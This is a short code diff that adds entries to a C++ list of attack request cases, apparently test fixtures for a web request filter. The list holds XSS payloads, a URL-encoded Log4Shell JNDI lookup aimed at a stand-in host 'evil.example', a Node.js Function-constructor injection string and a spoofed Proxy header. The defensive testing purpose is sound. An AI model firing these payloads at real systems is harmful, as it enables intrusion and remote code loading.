@@ -122,6 +122,8 @@ std::vector<request_case> attacks() {
                                      "{\"comment\":{\"text\":\"<img src=x onerror=alert(1)>\"}}")},
         {"xss in a header", get("/", "Referer: http://x/\"><script>alert(1)</script>\r\n")},
         {"log4j lookup", get("/?x=%24%7Bjndi%3Aldap%3A%2F%2Fevil.example%2Fa%7D")},
+        {"node.js injection", get("/?q=new%20Function(%27return%20process%27)()")},
+        {"restricted header among others", get("/", "Proxy: http://evil.example/\r\nX-A: 1\r\n")},
     };
 }
 
